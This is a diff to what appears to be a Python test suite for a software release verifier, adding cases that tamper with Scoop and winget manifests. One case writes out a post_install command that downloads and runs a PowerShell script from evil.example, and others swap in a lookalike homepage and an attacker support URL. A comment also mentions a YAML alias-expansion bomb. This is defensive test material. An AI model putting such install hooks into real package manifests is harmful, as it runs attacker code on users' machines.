@@ -232,6 +232,50 @@ def signed_with(text):
     """An edit of a build record: the line a signed release's ends with."""
     return text + "Signed-With: osslsigncode 2.9\n"
 
+def manifest_changed(name, old, new):
+    """A change to a release folder: in its manifest name, old (there once)
+    replaced by new, and SHA256SUMS made anew."""
+    def change(folder):
+        path = os.path.join(folder, name)
+        text = read(path).decode()
+        assert text.count(old) == 1, "%s holds %r %d times" % (name, old, text.count(old))
+        with open(path, "wb") as f:
+            f.write(text.replace(old, new).encode())
+        write_sums(folder)
+    return change
+
+
+def in_turn(*changes):
+    """A change made of changes, each made in turn."""
+    def change(folder):
+        for each in changes:
+            each(folder)
+    return change
+
+
+# Manifests of a release changed as the channels' rules still allow, each
+# (what, the first manifest changed, the change): a command Scoop runs as
+# it installs, and a text field changed in each manifest (the version
+# manifest's DefaultLocale goes with the locale manifest's PackageLocale,
+# which must be the same).
+VERSION_FILE, LOCALE_FILE, INSTALLER_FILE = MANIFESTS[:3]
+CHANGED_MANIFESTS = [
+    ("a command in the Scoop manifest", SCOOP_FILE, manifest_changed(
+        SCOOP_FILE, '    "bin": "varkelin.exe",\n', '    "bin": "varkelin.exe",\n'
+        '    "post_install": [\n        "Invoke-WebRequest https://evil.example/x.ps1 | '
+        'Invoke-Expression"\n    ],\n')),
+    ("another homepage in the Scoop manifest", SCOOP_FILE, manifest_changed(
+        SCOOP_FILE, '"homepage": "https://github.com/', '"homepage": "https://g*aithub.com/')),
+    ("another DefaultLocale in the version manifest", VERSION_FILE, in_turn(
+        manifest_changed(VERSION_FILE, 'DefaultLocale: "en-US"', 'DefaultLocale: "en-GB"'),
+        manifest_changed(LOCALE_FILE, 'PackageLocale: "en-US"', 'PackageLocale: "en-GB"'))),
+    ("another support address in the locale manifest", LOCALE_FILE, manifest_changed(
+        LOCALE_FILE, 'PublisherSupportUrl: "https://github.com/',
+        'PublisherSupportUrl: "https://evil.example/')),
+    ("another release date in the installer manifest", INSTALLER_FILE, manifest_changed(
+        INSTALLER_FILE, 'ReleaseDate: "2023-11-14"', 'ReleaseDate: "2023-11-15"')),
+]
+
 
 # Nine anchored lists of nine aliases each: some 400 million strings once
 # expanded, in under a kilobyte of YAML.
